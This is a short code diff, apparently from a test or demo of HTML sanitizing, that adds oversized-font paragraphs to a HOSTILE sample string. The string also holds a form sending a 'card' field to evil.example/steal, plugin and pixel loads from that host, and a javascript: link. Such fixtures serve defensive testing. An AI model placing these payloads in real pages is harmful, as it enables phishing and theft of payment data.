@@ -28,6 +28,7 @@ const HOSTILE = `<p onclick="window.__clicked = true">Hostile document: only thi
 <form action="https://evil.example/steal"><input name="card" /><button>Pay</button></form>
 <object data="https://evil.example/x.swf">plugin</object><embed src="https://evil.example/x" />
 <img src="https://evil.example/pixel.png" width="20" height="20" />
+<p style="font: 300px/2 serif">Oversized line</p><p style="font-size: 120px; line-height: 400px">Tall line</p>
 <p><a href="javascript:window.__ran = true">Script link</a> · <a href="intent://scan/#Intent;end">Intent link</a></p>`;
 
 function Block({ id, title, children }: { id: string; title: string; children: ReactNode }) {
